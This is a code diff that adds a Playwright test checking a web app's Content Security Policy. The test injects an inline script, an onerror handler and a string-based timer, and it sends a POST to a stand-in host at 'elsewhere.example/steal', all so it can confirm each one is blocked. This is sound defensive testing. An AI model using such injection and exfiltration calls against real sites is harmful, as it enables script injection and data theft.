@@ -29,6 +29,44 @@ test.describe('start-up', () => {
     expect(missing).toEqual([])
   })
 
+  test('runs no script that gets into the page, and connects only to its back-end', async ({
+    page,
+  }) => {
+    const refused: string[] = []
+    page.on('console', (message) => {
+      if (/Content Security Policy/i.test(message.text())) refused.push(message.text())
+    })
+    await page.goto('/')
+    await expect(page).toHaveURL(/#\/login$/)
+    const outcome = await page.evaluate(async () => {
+      const flags = window as unknown as Record<string, unknown>
+      const inline = document.createElement('script')
+      inline.textContent = 'window.injectedInline = true'
+      document.body.append(inline)
+      const handler = document.createElement('img')
+      handler.setAttribute('src', 'data:,x')
+      handler.setAttribute('onerror', 'window.injectedHandler = true')
+      document.body.append(handler)
+      // A timer given as text is code from a string, like eval.
+      ;(setTimeout as (code: string, ms: number) => number)('window.injectedTimer = true', 0)
+      const foreign = await fetch('https://elsewhere.example/steal', { method: 'POST' }).then(
+        () => 'sent',
+        () => 'refused',
+      )
+      await new Promise((resolve) => setTimeout(resolve, 200))
+      return {
+        inline: flags.injectedInline === true,
+        handler: flags.injectedHandler === true,
+        evaluated: flags.injectedTimer === true,
+        foreign,
+      }
+    })
+    expect(outcome).toEqual({ inline: false, handler: false, evaluated: false, foreign: 'refused' })
+    expect(refused.length).toBeGreaterThan(0)
+    // The app itself runs under the policy: the login page talks to its back-end.
+    await expect(page.getByTestId('login-submit')).toBeVisible()
+  })
+
   test('asks for portrait and stays on its first page when the back key is pressed', async ({
     page,
   }) => {
